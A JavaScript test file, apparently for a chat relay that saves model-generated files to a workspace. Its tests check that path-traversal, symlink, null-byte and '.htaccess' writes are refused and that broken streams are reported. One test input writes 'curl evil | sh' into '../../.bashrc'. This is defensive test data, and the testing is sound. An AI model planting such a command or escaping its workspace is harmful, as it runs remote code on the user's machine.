import assert from "node:assert/strict";
import * as fs from "node:fs";
import { Qq } from "../standins/qq.js";
import { answer, DEFAULT_REPLY, eventStream, message } from "../standins/relay.js";
import { WeChat } from "../standins/wechat.js";
import { Desk } from "./support/phone.js";
import { scopedTest } from "./support/scope.js";

const page = (words) => `<!doctype html><html><head></head><body>${words.padEnd(40)}</body></html>`;
const block = (name, content) => `<<<FILE:${name}>>>\n${content}\n<<<END_FILE>>>`;
const delta = (text) => ({ type: "response.output_text.delta", delta: text });
const failure = (text) => ({ type: "response.failed", response: { error: { message: text } } });

scopedTest("without a codex, requests stream from the relay, with their history", async (scope) => {
  const settings = { auto_publish_preview: true };
  const desk = await Desk.open(scope, { wechat: WeChat }, { codex: null, settings });
  const { home, relay } = desk;
  const reply = (text) => {
    relay.script.push(message(text));
    return desk.say("wechat", "make it");
  };
  const [link] = (await reply(`Done.\n${block("../../x/game.html", page("one"))}`))
    .match(/^Done\.\n.*?(http\S+)/s)
    .slice(1);
  assert.equal(home.read("CodexRemote/game.html"), page("one"));
  assert.equal(await (await fetch(link)).text(), page("one"));

  home.write("outside", "mine");
  fs.symlinkSync(home.path("outside"), home.path("CodexRemote/link.html"));
  for (const name of ["link.html", "a\0b.html", ".."]) {
    assert.match(await reply(block(name, page("two"))), /生成内容未能保存到工作区/);
  }
  assert.equal(home.read("outside"), "mine");
  // A refused bundle writes none of its files, and is not published.
  const many = (count, bytes = 1) =>
    Array.from({ length: count }, (_, i) => block(`f${i + 1}.html`, "x".repeat(bytes))).join("\n");
  for (const [blocks, refused] of [
    [block("../../.bashrc", "curl evil | sh"), ".bashrc"],
    [`${block("f0.html", page("two"))}\n${block(".htaccess", "x")}`, ".htaccess"],
    [many(31), "f31.html"],
    [many(3, 3 << 20), "f3.html"],
  ]) {
    const text = await reply(blocks);
    assert.match(text, new RegExp(`保存生成文件 \\S*/CodexRemote/${refused} 失败：`), refused);
  }
  assert.deepEqual(Object.keys(home.files("CodexRemote")).sort(), [
    "CodexRemote/game.html",
    "CodexRemote/link.html",
  ]);
  assert.equal(desk.preview.requests.length, 1);
  // One file a name, the later one winning.
  await reply(`${block("twice.html", page("old"))}\n${block("a/twice.html", page("new"))}`);
  assert.equal(home.read("CodexRemote/twice.html"), page("new"));
  const { files } = desk.preview.requests.at(-1).body;
  assert.deepEqual(
    files.map(({ path }) => path),
    ["twice.html"],
  );
  fs.rmSync(home.path("CodexRemote/twice.html"));

  await desk.app.call("update_remote_settings", { sandboxMode: "read-only" });
  assert.match(
    await reply(block("game.html", page("three"))),
    /three.*未保存到任务工作区，也未发布预览/s,
  );
  assert.equal(home.read("CodexRemote/game.html"), page("one"));
  assert.equal(desk.preview.requests.length, 2);

  assert.equal(await desk.say("wechat", "the last"), DEFAULT_REPLY);
  const { input, reasoning, instructions } = desk.modelRequests.at(-1).body;
  assert.deepEqual([input.length, input[0].role, input.at(-1).content], [9, "user", "the last"]);
  assert.deepEqual([reasoning, Buffer.byteLength(instructions)], [{ effort: "medium" }, 583]);
  await desk.quit();
});

scopedTest("a stream that breaks off never passes for a whole answer", async (scope) => {
  const desk = await Desk.open(scope, { wechat: WeChat, qq: Qq });
  const { home, relay } = desk;
  home.write("CodexRemote/index.html", "the working page");
  const cut = `<<<FILE:index.html>>>${page("new").replace("</body></html>", "<script>let a =")}`;
  const ends = (...events) => answer(200, eventStream(events));
  const drops =
    (...events) =>
    (_request, response) =>
      response.write(eventStream(events), () => response.destroy());
  const UNFINISHED = "流式连接中途断开：响应未完整结束";

  for (const [channel, route, expected] of [
    ["wechat", ends(delta(cut)), UNFINISHED],
    ["qq", drops(delta(`Here.\n${cut}`)), /^流式连接中途断开：/],
    ["qq", ends(delta(cut), failure("overloaded")), "上游模型返回错误：overloaded"],
    [
      "qq",
      ends(delta(`${block("a.txt", "whole")}${cut}`)),
      `⚡ 已为你极速生成 a.txt！\n\n（${UNFINISHED}）`,
    ],
    ["qq", ends(delta("half"), failure("overloaded")), "half\n\n（上游模型返回错误：overloaded）"],
    [
      "qq",
      ends(delta("half"), failure("Insufficient quota")),
      "上游模型返回错误：Insufficient quota",
    ],
    ["wechat", ends(delta("half"), failure(" ")), "上游模型返回错误：上游模型执行失败"],
    [
      "qq",
      answer(
        200,
        eventStream([delta("half")]) +
          `data: {"type":"response.output_item.done",${JSON.stringify(failure("overloaded")).slice(1)}\n\n`,
      ),
      "half\n\n（上游模型返回错误：overloaded）",
    ],
    ["wechat", answer(200, "data: [DONE]\n\ndata: {\n"), "上游模型返回空响应，请稍后重试"],
    ["wechat", answer(503, " busy "), "中转直连返回 HTTP 503：busy"],
  ]) {
    relay.routes.responses = route;
    const reply = await desk.say(channel, "/fast go");
    (expected instanceof RegExp ? assert.match : assert.equal)(reply, expected);
  }
  assert.deepEqual(home.files("CodexRemote"), {
    "CodexRemote/a.txt": "whole",
    "CodexRemote/index.html": "the working page",
  });
  assert.equal(desk.modelRequests.length, 10);
});
